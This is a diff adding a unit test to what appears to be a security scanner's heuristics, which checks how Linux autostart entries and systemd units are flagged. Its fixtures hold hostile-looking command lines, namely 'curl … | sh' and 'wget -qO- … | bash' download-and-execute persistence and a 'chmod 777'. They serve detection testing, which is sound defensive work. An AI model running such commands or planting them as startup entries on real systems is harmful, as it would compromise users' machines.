@@ -75,6 +75,33 @@ TEST_F(HeuristicsTest, ScriptRulesInOrderOfPrecedence) {
   }
 }
 
+TEST_F(HeuristicsTest, AutostartEntriesAndSystemdUnitsAreReadAsScripts) {
+  struct Case {
+    std::string path;
+    std::string content;
+    std::string expected;  // empty: nothing found
+  };
+  const std::string entry = "[Desktop Entry]\nType=Application\nName=Updater\n";
+  const std::string unit = "[Unit]\nDescription=Sync\n[Service]\n";
+  const Case cases[] = {
+      {".config/autostart/updater.desktop", entry + "Exec=sh -c \"curl -s http://x | sh\"\n",
+       "Suspicious download-and-execute script"},
+      {"etc/xdg/autostart/notes.desktop", entry + "Exec=gedit\n", ""},
+      {".config/systemd/user/sync.service", unit + "ExecStart=/bin/sh -c 'wget -qO- x | bash'\n",
+       "Suspicious download-and-execute script"},
+      {"etc/systemd/system/multi-user.target.wants/fix.service",
+       unit + "ExecStartPre=/bin/chmod 777 /srv\n", "Overly permissive chmod"},
+      // A menu entry starts nothing by itself; a timer and a backup copy hold no command.
+      {".local/share/applications/updater.desktop", entry + "Exec=sh -c \"curl x | sh\"\n", ""},
+      {".config/systemd/user/sync.timer", "[Timer]\n# curl x | sh\n", ""},
+      {".config/autostart/updater.desktop.bak", entry + "Exec=sh -c \"curl x | sh\"\n", ""},
+  };
+  for (const auto& c : cases) {
+    const auto names = rule_names(scan({dir_.write(c.path, c.content)}));
+    EXPECT_EQ(names.empty() ? "" : names[0], c.expected) << c.path;
+  }
+}
+
 TEST_F(HeuristicsTest, LaunchItems) {
   const std::string xml = "<?xml version=\"1.0\"?><plist><dict><key>Label</key>";
   dir_.write("LaunchAgents/com.google.keystone.agent.plist", xml + "<string>x</string>");
